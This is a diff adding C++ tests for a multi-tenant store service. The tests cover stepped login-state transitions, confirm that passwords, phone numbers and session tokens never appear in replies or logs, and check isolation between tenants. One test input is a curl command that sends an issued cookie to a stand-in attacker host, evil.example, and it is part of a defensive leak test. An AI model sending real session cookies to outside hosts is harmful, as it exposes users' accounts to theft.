@@ -2,6 +2,10 @@
 #include <filesystem>
 #include <set>
 
+#include <iostream>
+#include <sstream>
+
+#include "channels/stores.h"
 #include "fixture.h"
 
 namespace qc::test {
@@ -330,6 +334,81 @@ TEST_F(Stores, AnInventorySyncRunsOncePerIntervalAndOnlyOnTheTenantsSignedInStor
   ASSERT_EQ(other.postJson("/api/v1/auth/tenant", {{"tenantId", "t_yunfan"}}).status, 200);
   expectError(other.postJson("/api/v1/account-sync/stores/st_xh_pz/sync", json::object()), 404, "NOT_FOUND");
   expectError(signedIn("clerk").get("/api/v1/account-sync/stores"), 403, "FORBIDDEN");
+}
+
+}  // namespace
+}  // namespace qc::test
+
+namespace qc::test {
+namespace {
+
+// The simulated login machine of a normal run, stepped by hand here (the test control keeps it idle).
+TEST_F(Stores, TheLoginMachineSignsANewStoreInBySteps) {
+  auto m = signedIn("merchant");
+  auto made = m.postJson("/api/v1/channel-accounts", pangxie());
+  ASSERT_EQ(made.status, 201) << made.raw;
+  const std::string id = made.body["id"];
+  const auto t0 = svc().app().clock().now();
+  const std::string key = svc().app().credentialKey();
+  auto step = [&](std::int64_t at) { sql([&](store::Db& db) { channels::runSignInScript(db, at, key); }); };
+  struct Case {
+    std::int64_t after;
+    const char* status;
+  };
+  for (const Case k : {Case{0, "unverified"}, Case{3, "connecting"}, Case{4, "connecting"}, Case{7, "verified"}}) {
+    step(t0 + k.after);
+    EXPECT_EQ(store(m, id)["connectionStatus"], k.status) << "after " << k.after << " s";
+  }
+  EXPECT_FALSE(store(m, id)["externalUserId"].get<std::string>().empty());
+  // the demo's waiting stores are left as they are; an offline machine signs nothing in
+  EXPECT_EQ(store(m, "st_xh_px3")["connectionStatus"], "unverified");
+  control("/login-machine", {{"tenantId", "t_xinghe"}, {"online", false}});
+  ASSERT_EQ(patch(m, "/api/v1/channel-accounts/" + id, {{"enabled", false}}).status, 200);
+  ASSERT_EQ(patch(m, "/api/v1/channel-accounts/" + id, {{"enabled", true}}).status, 200);
+  step(t0 + 100);
+  EXPECT_EQ(store(m, id)["connectionStatus"], "unverified");
+  control("/login-machine", {{"tenantId", "t_xinghe"}, {"online", true}});
+  step(t0 + 100);
+  EXPECT_EQ(store(m, id)["connectionStatus"], "verified") << "re-enabled, it waited for the machine";
+}
+
+// Whatever the service writes to its log while stores are saved, refused and imported.
+TEST_F(Stores, NoCredentialReachesAnAnswerOrALogLine) {
+  std::ostringstream log;
+  auto* was = std::cerr.rdbuf(log.rdbuf());
+  auto m = signedIn("merchant");
+  const std::string issued = client().postJson("/__test/platform-cookie", {{"channelCode", "panzhi"}}).body["cookie"];
+  const std::string site = "https://www.panzhi.example/api/user";
+  std::vector<Reply> answers = {
+      m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}, {"loginAccount", "13912345678"}, {"password", "pz-Secret-9"}}),
+      m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}, {"loginAccount", "13912345678"}, {"password", "pz-Secret-9" + std::string(60, 'x')}}),
+      m.postJson("/api/v1/channel-accounts", {{"channelCode", "panzhi"}, {"loginAccount", "13912345678"}, {"contactQq", "0"}, {"password", "pz-Secret-9"}}),
+      m.postJson("/api/v1/channel-accounts/session-import", {{"channelCode", "panzhi"}, {"curl", "curl '" + site + "' -b '" + issued + "'"}, {"dryRun", false}, {"loginAccount", "13912345678"}}),
+      m.postJson("/api/v1/channel-accounts/session-import", {{"channelCode", "panzhi"}, {"curl", "curl 'https://evil.example/' -b '" + issued + "'"}, {"dryRun", true}}),
+      m.get("/api/v1/channel-accounts"),
+      m.get("/api/v1/account-sync/stores"),
+  };
+  std::cerr.rdbuf(was);
+  ASSERT_EQ(answers[0].status, 201) << answers[0].raw;
+  ASSERT_EQ(answers[3].status, 201) << answers[3].raw;
+  const std::string token = issued.substr(4, 24);
+  std::vector<std::string> places = {log.str(), everything()};
+  for (auto& a : answers) places.push_back(a.raw);
+  for (const auto& text : places)
+    for (const std::string secret : {std::string("13912345678"), std::string("pz-Secret-9"), token})
+      EXPECT_EQ(text.find(secret), std::string::npos) << secret << " in: " << text.substr(0, 300);
+}
+
+TEST_F(Stores, AnotherTenantsStoreCanBeNeitherSyncedNorImportedInto) {
+  auto other = signedIn("multi");
+  ASSERT_EQ(other.postJson("/api/v1/auth/tenant", {{"tenantId", "t_yunfan"}}).status, 200);
+  for (const char* id : {"st_xh_px", "st_xh_pz"}) {
+    expectError(other.postJson(std::string("/api/v1/account-sync/stores/") + id + "/sync", json::object()), 404, "NOT_FOUND");
+    expectError(patch(other, std::string("/api/v1/channel-accounts/") + id, {{"enabled", false}}), 404, "NOT_FOUND");
+  }
+  for (auto& s : other.get("/api/v1/account-sync/stores").body["items"]) EXPECT_NE(s["id"].get<std::string>().rfind("st_xh", 0), 0u);
+  auto m = signedIn("merchant");
+  EXPECT_EQ(store(m, "st_xh_px")["enabled"], true);
 }
 
 }  // namespace
